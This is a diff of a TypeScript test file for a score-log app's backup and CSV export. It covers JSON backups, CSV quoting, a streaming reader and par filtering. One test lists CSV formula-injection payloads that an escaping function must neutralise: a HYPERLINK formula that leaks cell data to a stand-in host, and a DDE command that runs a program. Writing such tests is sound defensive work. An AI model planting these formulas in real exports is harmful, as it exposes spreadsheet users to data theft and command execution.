@@ -1,5 +1,15 @@
 import { describe, expect, it } from 'vitest';
-import { alreadyInLog, backupStem, backupText, csvText, readBackup, type FileParEntry, type ScoreEntry } from './backupFile';
+import {
+  BackupReader,
+  backupStem,
+  backupText,
+  csvField,
+  csvText,
+  fileParsOf,
+  readBackup,
+  type FileParEntry,
+  type ScoreEntry,
+} from './backupFile';
 
 const scores: ScoreEntry[] = [
   { id: 1, location: 'Pine Hill, 6/2', score: 'Ann 72, Bob "the arm" 75' },
@@ -20,6 +30,10 @@ describe('backup file', () => {
 
   it('starts with its format and version, and is named by the local day', () => {
     expect(backupText([], [], made)).toMatch(/^\{"format":"holvane-backup","version":1,/);
+    // Written in pieces, it is the JSON earlier builds wrote and read.
+    expect(backupText(scores, pars, made)).toBe(
+      JSON.stringify({ format: 'holvane-backup', version: 1, made: made.toISOString(), scores, pars }),
+    );
     expect(backupStem(new Date(2026, 0, 5, 23, 59))).toBe('scores-2026-01-05');
   });
 
@@ -81,24 +95,98 @@ describe('backup file', () => {
 describe('score log as CSV', () => {
   it('quotes fields with commas, quotes and line breaks, and ends lines with CRLF', () => {
     expect(csvText([...scores, { id: 5, location: 'two\nlines', score: 'plain' }])).toBe(
-      'location,score\r\n"Pine Hill, 6/2","Ann 72, Bob ""the arm"" 75"\r\n<b>Oak</b> & Elm,\r\n"two\nlines",plain\r\n',
+      '\uFEFFlocation,score\r\n"Pine Hill, 6/2","Ann 72, Bob ""the arm"" 75"\r\n<b>Oak</b> & Elm,\r\n"two\nlines",plain\r\n',
     );
   });
 });
 
-describe('entries already in the log', () => {
-  const e = (location: string, score = '1') => ({ location, score });
+describe('score log as CSV, opened by a spreadsheet', () => {
   it.each([
-    ['at the end', [e('a'), e('b'), e('c')], [e('b'), e('c')], true],
-    ['at the start, with more after', [e('a'), e('b'), e('c')], [e('a'), e('b')], true],
-    ['after a false start', [e('a'), e('a'), e('b')], [e('a'), e('b')], true],
-    ['spread apart', [e('a'), e('x'), e('b')], [e('a'), e('b')], false],
-    ['in another order', [e('b'), e('a')], [e('a'), e('b')], false],
-    ['with other scores', [e('a', '2')], [e('a')], false],
-    ['split differently between location and score', [e('ab', 'c')], [e('a', 'bc')], false],
-    ['nothing to add', [e('a')], [], false],
-    ['more than the log holds', [e('a')], [e('a'), e('a')], false],
-  ])('%s', (_what, log, entries, expected) => {
-    expect(alreadyInLog(log, entries)).toBe(expected);
+    ['=HYPERLINK("http://x.example/?"&A1,"Click me")', '"\'=HYPERLINK(""http://x.example/?""&A1,""Click me"")"'],
+    ['=1+1', "'=1+1"],
+    ["=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"],
+    ['+1', "'+1"],
+    ['-2 against par', "'-2 against par"],
+    ['@SUM(A1)', "'@SUM(A1)"],
+    ['\tat a tab', "'\tat a tab"],
+    ['\rat a return', '"\'\rat a return"'],
+    ['Pärnu Järve 3-2', 'Pärnu Järve 3-2'],
+    ["it's 72 = par", "it's 72 = par"],
+  ])('keeps %j a text: %j', (text, field) => {
+    expect(csvField(text)).toBe(field);
+  });
+
+  it('starts with a byte order mark, so that letters beyond ASCII read as written', () => {
+    const bytes = new TextEncoder().encode(csvText([{ id: 1, location: 'Pärnu Järve', score: '54' }]));
+    expect([...bytes.slice(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
+    expect(new TextDecoder().decode(bytes)).toBe('location,score\r\nPärnu Järve,54\r\n');
+  });
+});
+
+describe('backup read as a stream', () => {
+  const whole = backupText(scores, pars, made);
+  /** The text in pieces of `size` characters, through one reader. */
+  const inPieces = (text: string, size: number) => {
+    const seen: unknown[] = [];
+    const reader = new BackupReader({ score: (e, i) => seen.push(['score', i, e]), par: (e, i) => seen.push(['par', i, e]) });
+    for (let at = 0; at < text.length; at += size) reader.push(text.slice(at, at + size));
+    if (!text.length) reader.push('');
+    return { outcome: reader.end(), seen };
+  };
+
+  it.each([1, 2, 3, 7, 64, 1 << 20])('hands on every record, in order, whatever the pieces (%i characters)', (size) => {
+    const { outcome, seen } = inPieces(` \n${whole}\n `, size);
+    expect(seen).toEqual([...scores.map((e, i) => ['score', i, e]), ...pars.map((e, i) => ['par', i, e])]);
+    expect(outcome).toEqual({ summary: { made: made.toISOString(), scores: 2, pars: 2, identity: expect.any(String) as string } });
+  });
+
+  it('tells files apart by their text, and the same text alike', () => {
+    const identity = (text: string) => {
+      const { outcome } = inPieces(text, 5);
+      return 'summary' in outcome ? outcome.summary.identity : outcome.problem;
+    };
+    const other = backupText([{ ...scores[0], score: 'Ann 73, Bob "the arm" 75' } as ScoreEntry, ...scores.slice(1)], pars, made);
+    expect(identity(whole)).toBe(identity(`${whole}`));
+    expect(identity(other)).not.toBe(identity(whole));
+    expect(identity(other).length).toBeGreaterThan(10);
+  });
+
+  it.each([
+    ['a key after the end', `${whole.slice(0, -1)},"more":1}`, null],
+    ['keys in another order', '{"version":1,"pars":[],"scores":[],"format":"holvane-backup"}', null],
+    ['text after the end', `${whole}x`, 'This backup is cut short: the file ends before its last record.'],
+    ['a list ending in a comma', whole.replace('],"pars"', ',],"pars"'), 'This backup is cut short: the file ends before its last record.'],
+    ['a string with braces and quotes', backupText([{ id: 1, location: '{"]}\\', score: '[' }], [], made), null],
+    ['nested JSON', '{"format":"holvane-backup","version":1,"x":{"a":[1,{"b":"}"}]},"scores":[],"pars":[]}', null],
+  ])('reads %s as JSON does', (_what, text, problem) => {
+    const { outcome } = inPieces(text, 3);
+    let parsed: unknown;
+    try {
+      parsed = JSON.parse(text);
+    } catch {
+      parsed = undefined;
+    }
+    expect(parsed === undefined).toBe(problem !== null);
+    expect('problem' in outcome ? outcome.problem : null).toBe(problem);
+  });
+});
+
+describe('pars as Back Up writes them', () => {
+  it('leaves out every kept record a restore would refuse, and writes the rest as they are kept', () => {
+    const expires = Date.parse('2027-11-18T08:30:00.000Z');
+    const kept = { folder: 'scores/18', name: 'D1', text: 'par 3; é', expires };
+    expect(
+      fileParsOf([
+        kept,
+        { ...kept, expires: Infinity },
+        { ...kept, expires: 8.64e15 + 1 },
+        { ...kept, folder: 'scores/nojs' },
+        { ...kept, name: 'D 1' },
+        { ...kept, folder: 'scores/9', name: 'total', expires: 8.64e15 },
+      ]),
+    ).toEqual([
+      { folder: 'scores/18', name: 'D1', text: 'par 3; é', expires: '2027-11-18T08:30:00.000Z' },
+      { folder: 'scores/9', name: 'total', text: 'par 3; é', expires: '+275760-09-13T00:00:00.000Z' },
+    ]);
   });
 });
